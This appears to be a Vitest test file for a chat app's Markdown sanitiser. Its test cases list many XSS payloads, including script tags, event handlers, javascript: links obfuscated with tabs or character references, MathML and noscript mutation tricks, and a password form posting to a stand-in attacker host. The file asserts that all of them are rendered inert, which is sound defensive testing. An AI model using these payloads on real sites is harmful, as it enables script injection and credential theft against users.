// @vitest-environment jsdom
// The sanitiser passes hostile HTML through under happy-dom; jsdom runs it as a browser does.
import { afterEach, beforeAll, describe, expect, it, vi } from 'vitest';
import type * as Marked from 'marked';
import { loadablePicture, loadMarkdown, mdHtml } from './markdown.ts';

/** The HTML as a tree to query; a template's content never loads or runs anything. */
function tree(html: string | null): DocumentFragment {
  // mdHtml gives null while the engine is missing. That has to fail here, or an unloaded renderer
  // would look like perfectly inert output; the fallback on the next lines merely satisfies the
  // types.
  expect(html).toEqual(expect.any(String));
  const template = document.createElement('template');
  template.innerHTML = html ?? '';
  return template.content;
}

/**
 * Written with the colon, the way `URL.protocol` reports a scheme.
 */
const SAFE_SCHEMES = ['http:', 'https:', 'mailto:', 'tel:'];
/**
 * `template` is listed because querySelectorAll does not look into a nested template's content,
 * where leftovers would go unseen. `input` is not, because task lists need it; expectInert checks
 * those on their own.
 */
const ACTIVE_TAGS = 'script, iframe, frame, object, embed, form, button, textarea, select, svg, math, style, link, meta, base, template, video, audio';

/** Everything that could run code, load a page or pass for the app itself. */
function expectInert(html: string | null): void {
  // Works on the parsed tree and not on the HTML string, so character references and odd spelling
  // are already resolved when names and values are compared.
  const root = tree(html);
  expect(root.querySelectorAll(ACTIVE_TAGS)).toHaveLength(0);
  for (const element of root.querySelectorAll('*')) {
    for (const { name, value } of element.attributes) {
      // `on` and `popover` are matched as beginnings, which covers all handlers and
      // `popovertarget`; the others must match as whole names. The second argument names the
      // element and attribute in a failure.
      expect(name, `${element.localName}[${name}]`).not.toMatch(/^on|^style$|^class$|^id$|^popover|^formaction$/);
      // As an address parser reads it: tabs and line breaks inside a scheme do not count.
      expect(value.replace(/[\s\p{Cc}]/gu, '').toLowerCase()).not.toMatch(/(?:java|vb)script:/);
    }
    if (element.hasAttribute('href')) {
      expect(element.localName).toBe('a');
      // `new URL` without a base throws on a relative address, so a path of the app that kept its
      // `href` fails the test as well.
      expect(SAFE_SCHEMES).toContain(new URL(element.getAttribute('href')!).protocol);
    }
    // A target may stand only on a link that kept its address, and always with exactly this `rel`;
    // a leftover `opener` would make the strings differ.
    if (element.hasAttribute('target')) {
      expect(element.hasAttribute('href')).toBe(true);
      expect(element.getAttribute('rel')).toBe('noopener noreferrer');
    }
  }
  // The one form control allowed through is the box of a task list, and it must not react to the
  // user.
  for (const input of root.querySelectorAll('input')) {
    expect(input.getAttribute('type')).toBe('checkbox');
    expect(input.disabled).toBe(true);
  }
}

describe('mdHtml', () => {
  // mdHtml is synchronous and gives null before this load has finished, so the cases below depend
  // on it. The module keeps the engine, so one load serves them all.
  beforeAll(() => loadMarkdown());

  describe('leaves hostile replies inert', () => {
    it.each([
      ['a script', 'Привет<script>window.__pwned = 1</script>'],
      ['an image error handler', '<img src=x onerror="window.__pwned = 1">'],
      ['an image with a script address', '<img src="javascript:window.__pwned = 1">'],
      ['SVG with onload', '<svg onload="window.__pwned = 1"><circle r="4"/></svg>'],
      ['MathML smuggling an image', '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned = 1">'],
      ['a frame and a frame document', '<iframe src="https://example.com"></iframe><iframe srcdoc="<script>parent.__pwned = 1</script>"></iframe>'],
      ['a password form', '<form action="https://evil.example/steal"><input type="password" name="p" placeholder="Пароль"><button formaction="javascript:alert(1)">Войти</button></form>'],
      ['a text field that grabs focus', '<input type="text" autofocus onfocus="window.__pwned = 1">'],
      ['a text area and a list box', '<textarea>код</textarea><select><option>1</option></select>'],
      ['a style sheet after text', 'Текст<style>* { display: none }</style>'],
      ['a full-screen link over the app', '<a href="https://evil.example" style="position:fixed;inset:0;z-index:9999;opacity:0">x</a>'],
      ['a script address in a style', '<div style="background:url(javascript:alert(1))">x</div>'],
      ["borrowed app classes and ids", '<div class="ui-bubble--user" id="tma-root" name="x">x</div>'],
      ['handlers on ordinary elements', '<p onclick="window.__pwned = 1" onmouseover="window.__pwned = 1">x</p>'],
      ['a details toggle handler', '<details open ontoggle="window.__pwned = 1"><summary>a</summary>b</details>'],
      ['a plugin object and embed', '<object data="javascript:alert(1)"></object><embed src="javascript:alert(1)">'],
      ['a page refresh and a base address', '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">'],
      ['a script inside a template', '<template><script>window.__pwned = 1</script></template>'],
      ['noscript parsing tricks', '<noscript><p title="</noscript><img src=x onerror=window.__pwned=1>">'],
      ['a media error handler', '<video><source onerror="window.__pwned = 1"></video>'],
      ['a popover over the app', '<div popover id="p">поверх</div><button popovertarget="p">открыть</button>'],
      ['a raw script link', '<a href="javascript:window.__pwned = 1">жми</a>'],
      ['a Markdown script link', '[жми](javascript:window.__pwned=1)'],
      ['a script link with a tab character reference', '<a href="jav&#x09;ascript:alert(1)">таб</a>'],
      ['a script link with a line break inside', '<a href="java\nscript:alert(1)">перенос</a>'],
      ['a script link spelled with a character reference', '<a href="&#106;avascript:alert(1)">ref</a>'],
      ['a script link in mixed case after a space', '<a href=" JaVaScRiPt:alert(1)">case</a>'],
      ['a data link', '[data](data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==)'],
      ['a VBScript link', '<a href="vbscript:msgbox(1)">vb</a>'],
      ['a link that asks for the opener', '<a href="https://example.com" target="_self" rel="opener">x</a>'],
      ['a target on a link without an address', '<a target="_top">x</a><span target="_blank">y</span>'],
    ])('%s', (_label, reply) => {
      // Take `jav&#x09;ascript:`: the HTML parser turns the reference into a tab, and an address
      // parser would drop that tab and see a script scheme. expectInert strips white space and
      // control characters before it looks for the scheme, so such a link could not slip past.
      expectInert(mdHtml(reply));
    });

    // Taking away a tag must not take away what the agent said: the form goes but its bold text
    // stays bold, and the link remains as an anchor without an address.
    it('keeps the text of what it removes, as text', () => {
      const root = tree(mdHtml('<form><b>Важно</b></form> <a href="javascript:x()">ссылка</a>'));
      expect(root.textContent).toContain('Важно');
      expect(root.querySelector('b')?.textContent).toBe('Важно');
      expect(root.querySelector('a')?.textContent).toBe('ссылка');
    });
  });

  describe('links', () => {
    it.each([
      ['a Markdown link', '[сайт](https://example.com/a?b=1)', 'https://example.com/a?b=1'],
      ['a bare address', 'Смотри https://example.com/x', 'https://example.com/x'],
      ['an http link', '<a href="http://example.com">x</a>', 'http://example.com'],
      ['a link whose target was another', '<a href="https://example.com" target="_top" rel="opener">x</a>', 'https://example.com'],
      ['a mail link', '<a href="mailto:help@example.com">почта</a>', 'mailto:help@example.com'],
      ['a bare e-mail address', 'Пиши на help@example.com', 'mailto:help@example.com'],
      ['a phone link', '[позвонить](tel:+79990001122)', 'tel:+79990001122'],
    ])('%s survives and opens in a new window without the opener', (_label, reply, href) => {
      const link = tree(mdHtml(reply)).querySelector('a');
      expect(link?.getAttribute('href')).toBe(href);
      expect(link?.getAttribute('target')).toBe('_blank');
      expect(link?.getAttribute('rel')).toBe('noopener noreferrer');
    });

    it.each([
      ['a path of the app', '[профиль](/profile)'],
      ['an address without a scheme', '[сайт](//evil.example/x)'],
      ['a fragment', '[вверх](#top)'],
      ['another scheme', '[файл](file:///etc/passwd)'],
    ])('%s loses its address, target and rel', (_label, reply) => {
      const link = tree(mdHtml(reply)).querySelector('a');
      expect(link?.textContent).toBeTruthy();
      // No attribute at all may remain: a target or rel without an address would be left over from
      // the step that sets them.
      expect(link?.getAttributeNames()).toEqual([]);
    });
  });

  describe('pictures', () => {
    // Passed in as the service's address, so these cases do not depend on the origin the tests are
    // configured with.
    const API = 'https://api.velmora.test';
    it.each([
      ['the service itself', `${API}/gen/assets/5/file.png`, true],
      ['the service on its explicit default port', 'https://api.velmora.test:443/x.png', true],
      ['a data address', 'data:image/png;base64,iVBORw0KGgo=', true],
      ['a local address', 'blob:http://localhost:5173/0b6d5e0c-8b6f-4d9b-9c56-4f2a2c5a9e11', true],
      ['another site', 'https://example.com/cat.png', false],
      ['the service over plain HTTP', 'http://api.velmora.test/x.png', false],
      ['a sibling host of the service', 'https://cdn.api.velmora.test/x.png', false],
      ['an address without a scheme', '//example.com/cat.png', false],
      ['a path of the page', '/assets/tiles/finance.png', false],
      ['nothing', '', false],
    ])('%s: loadable %s', (_label, src, loadable) => {
      expect(loadablePicture(src, API)).toBe(loadable);
    });

    // The tests' API origin is the default one, the stand-in on this machine.
    it('keeps loadable pictures and puts the text alternative of the others in their place', () => {
      const root = tree(
        mdHtml(
          [
            '![кот](https://example.com/cat.png) и ![график](http://localhost:8000/chart.png)',
            '<img src="/x.png" alt="путь"> <img alt="без адреса"> <img src="https://example.com/a.png">',
            '<img src="data:image/png;base64,iVBORw0KGgo=" alt="точка" srcset="https://example.com/2x.png 2x">',
          ].join('\n\n'),
        ),
      );
      // Two of the six pictures stay: the one from the service and the one that carries its own
      // data. The others are replaced by their alternative text, and the one without any leaves
      // nothing behind.
      expect([...root.querySelectorAll('img')].map((img) => img.getAttribute('alt'))).toEqual(['график', 'точка']);
      // An allowed `src` is not enough: on a dense screen the browser could choose the `srcset`
      // entry instead and fetch it from the other site.
      expect(root.querySelector('img[alt="точка"]')?.hasAttribute('srcset')).toBe(false);
      // The text stands exactly where the picture was, so the sentence around it still reads on.
      expect(root.textContent).toContain('кот и');
      expect(root.textContent).toContain('путь без адреса');
    });

    // `background` on tables and cells is an old attribute that browsers still honour by fetching
    // the picture, so checking `img` elements alone would miss it.
    it('lets no old picture attribute fetch a background', () => {
      const root = tree(mdHtml('<table background="https://example.com/bg.png"><tr><td background="https://example.com/c.png">x</td></tr></table>'));
      expect(root.querySelectorAll('[background]')).toHaveLength(0);
    });
  });

  describe('renders Markdown', () => {
    // The selectors carry part of the check: `li + li` and `td + td` match only a second item or
    // cell, so finding "два" there proves that the list was split. The code block keeps the line
    // break before its closing fence.
    it.each([
      ['bold', '**жирный** текст', 'strong', 'жирный'],
      ['italics', '_курсив_', 'em', 'курсив'],
      ['strike-through', '~~было~~', 'del', 'было'],
      ['a list', '- раз\n- два', 'ul > li + li', 'два'],
      ['a numbered list', '1. раз\n2. два', 'ol > li + li', 'два'],
      ['a table', '| День | Упражнение |\n|---|---|\n| Пн | Присед |', 'table tbody td + td', 'Присед'],
      ['a heading', '## План', 'h2', 'План'],
      ['a code block', '```js\nconst a = 1;\n```', 'pre > code', 'const a = 1;\n'],
      ['inline code', 'Жми `Enter`', 'p > code', 'Enter'],
      ['a quote', '> цитата', 'blockquote > p', 'цитата'],
      ['a link', '[сайт](https://example.com)', 'a[href="https://example.com"]', 'сайт'],
    ])('%s', (_label, reply, selector, text) => {
      expect(tree(mdHtml(reply)).querySelector(selector)?.textContent).toBe(text);
    });

    it('keeps a single line break as a break', () => {
      // Standard Markdown would join the two lines into one; replies are written like chat
      // messages, where a single break is meant. The break after the paragraph comes from the
      // renderer.
      expect(mdHtml('Раз\nДва')).toBe('<p>Раз<br>Два</p>\n');
    });

    it('keeps a task list as disabled boxes', () => {
      // Both boxes must be disabled, and `checked` alone tells `[x]` from `[ ]`. They have to get
      // past the rule that removes other inputs.
      const boxes = tree(mdHtml('- [x] разминка\n- [ ] заминка')).querySelectorAll('li > input');
      expect([...boxes].map((box) => [box.getAttribute('type'), box.hasAttribute('disabled'), box.hasAttribute('checked')])).toEqual([
        ['checkbox', true, true],
        ['checkbox', true, false],
      ]);
    });

    it('gives an empty text for an empty reply', () => {
      // An empty string means rendered with nothing to show; null is kept for an engine that is
      // not there.
      expect(mdHtml('')).toBe('');
    });
  });
});

describe('loadMarkdown', () => {
  // Mocks set with doMock and the modules built on them outlive a test, so both are cleared, or
  // the next test would import a module made with a stubbed library.
  afterEach(() => {
    vi.doUnmock('dompurify');
    vi.doUnmock('marked');
    vi.resetModules();
  });

  // The load and the rendered texts are kept inside the module, so a test of the first load needs
  // a new instance. A doMock has to come before this call, because it takes effect at the next
  // import. The instance imported at the top of the file is not touched.
  async function freshModule() {
    vi.resetModules();
    return import('./markdown.ts');
  }

  it('renders nothing until loaded, then renders; loads once', async () => {
    const fresh = await freshModule();
    expect(fresh.mdHtml('**a**')).toBeNull();
    const first = fresh.loadMarkdown();
    // The very same promise, not just another one that resolves: a second caller joins the load
    // under way.
    expect(fresh.loadMarkdown()).toBe(first);
    // Starting the load is not enough; until the promise settles, a reply still has to be shown as
    // plain text.
    expect(fresh.mdHtml('**a**')).toBeNull();
    await first;
    expect(fresh.mdHtml('**a**')).toBe('<p><strong>a</strong></p>\n');
  });

  it('resolves when the code fails to arrive, stays plain text, and tries again on the next call', async () => {
    // A factory that throws makes the dynamic import reject, as a chunk that fails to arrive
    // would.
    vi.doMock('./markdown-engine.ts', () => {
      throw new Error('chunk missing');
    });
    const fresh = await freshModule();
    // Callers such as prepareChat start the load without awaiting it, so a rejection would go
    // unhandled.
    await expect(fresh.loadMarkdown()).resolves.toBeUndefined();
    expect(fresh.mdHtml('**a**')).toBeNull();

    // The module instance stays the same here. It must not have kept the failed load as its final
    // result, or the second call would hand that back.
    vi.doUnmock('./markdown-engine.ts');
    await fresh.loadMarkdown();
    expect(fresh.mdHtml('**a**')).toBe('<p><strong>a</strong></p>\n');
  });

  it('treats a sanitiser that lets handlers through as missing', async () => {
    // Has the look of a working sanitiser, `isSupported` included, but returns its input
    // unchanged. The difference shows only when something is actually cleaned and the result
    // examined.
    const passThrough = () => ({ isSupported: true, setConfig() {}, addHook() {}, sanitize: (html: string) => html });
    vi.doMock('dompurify', () => ({ default: passThrough }));
    const fresh = await freshModule();
    await fresh.loadMarkdown();
    // Null and not the HTML: the reply then falls back to plain text, where the handler is just
    // letters.
    expect(fresh.mdHtml('<img src=x onerror="window.__pwned = 1">')).toBeNull();
  });

  it('renders each text once: a reply drawn again takes the HTML made before', async () => {
    const parsed: string[] = [];
    // Wraps the real library instead of replacing it, so the output stays genuine while each text
    // handed to `parse` is noted.
    vi.doMock('marked', async (importOriginal) => {
      const real = await importOriginal<typeof Marked>();
      // Called with `new`: the object returned stands in for the instance.
      function Counting(options: object) {
        const marked = new real.Marked(options as never);
        // Bound before the assignment below puts the wrapper in its place; a later lookup would
        // find the wrapper, which would then call itself without end.
        const parse = marked.parse.bind(marked);
        return Object.assign(marked, {
          parse: (src: string, opts?: object) => {
            parsed.push(src);
            return parse(src, opts as never);
          },
        });
      }
      return { ...real, Marked: Counting };
    });
    const fresh = await freshModule();
    await fresh.loadMarkdown();
    const first = fresh.mdHtml('**a**');
    expect(fresh.mdHtml('**a**')).toBe(first);
    fresh.mdHtml('**b**');
    // Equal strings alone would not show that the first result was reused. Three calls left two
    // entries, so the repeated text was not parsed again, and loading the engine parsed nothing
    // through this method.
    expect(parsed).toEqual(['**a**', '**b**']);
  });

  describe('set up when the browser idles', () => {
    // The clock and the stubbed idle functions are global, so they are restored even when a test
    // fails halfway.
    afterEach(() => {
      vi.useRealTimers();
      vi.unstubAllGlobals();
    });

    it.each([
      ['with idle callbacks', true],
      ['without them (Safari)', false],
    ])('%s: after the preloaded file is in, not before; nothing once cancelled', async (_label, idle) => {
      vi.useFakeTimers();
      // With the function undefined the module has to find another way to wait, as it must in
      // browsers that lack it.
      if (!idle) vi.stubGlobal('requestIdleCallback', undefined);
      else {
        // Runs the callback when its time limit is up, on the faked clock, so runAllTimersAsync
        // drives both variants alike. The options are destructured, so a caller that passes no
        // time limit would fail here.
        vi.stubGlobal('requestIdleCallback', (run: () => void, { timeout }: { timeout: number }) => setTimeout(run, timeout));
        vi.stubGlobal('cancelIdleCallback', (id: ReturnType<typeof setTimeout>) => clearTimeout(id));
      }
      const fresh = await freshModule();
      const link = document.createElement('link');
      fresh.loadMarkdownWhenIdle(link);
      await vi.runAllTimersAsync();
      // All timers have run, yet nothing is set up: an idle moment does not count until the link
      // has reported its file.
      expect(fresh.mdHtml('**a**')).toBeNull();
      link.dispatchEvent(new Event('load'));
      await vi.runAllTimersAsync();
      // The real clock is back before the load is awaited. loadMarkdown joins a load already under
      // way, so this waits for the engine to be ready.
      vi.useRealTimers();
      await fresh.loadMarkdown();
      expect(fresh.mdHtml('**a**')).toBe('<p><strong>a</strong></p>\n');

      vi.useFakeTimers();
      const again = await freshModule();
      const late = document.createElement('link');
      // The call returns its own cancel function, which is run at once. The load event that
      // follows must then start nothing, even after all timers have run.
      again.loadMarkdownWhenIdle(late)();
      late.dispatchEvent(new Event('load'));
      await vi.runAllTimersAsync();
      expect(again.mdHtml('**a**')).toBeNull();
      // Its file in before this module came: the link says so, and no load event will follow.
      vi.useFakeTimers();
      const early = await freshModule();
      const done = document.createElement('link');
      // The mark counts by being present; its value is empty.
      done.dataset.settled = '';
      early.loadMarkdownWhenIdle(done);
      await vi.runAllTimersAsync();
      vi.useRealTimers();
      // Polls instead of calling loadMarkdown, which would load the engine by itself and hide
      // whether the idle path had done so.
      await vi.waitFor(() => expect(early.mdHtml('**a**')).toBe('<p><strong>a</strong></p>\n'));

      vi.useFakeTimers();
      // Already fetched (no link of its own): set up at the next idle moment.
      again.loadMarkdownWhenIdle();
      // `again` is the instance cancelled above, which still renders nothing. Using it here shows
      // that cancelling one idle load does not bar a later one.
      await vi.runAllTimersAsync();
      vi.useRealTimers();
      await again.loadMarkdown();
      expect(again.mdHtml('**a**')).toBe('<p><strong>a</strong></p>\n');
    });
  });
});
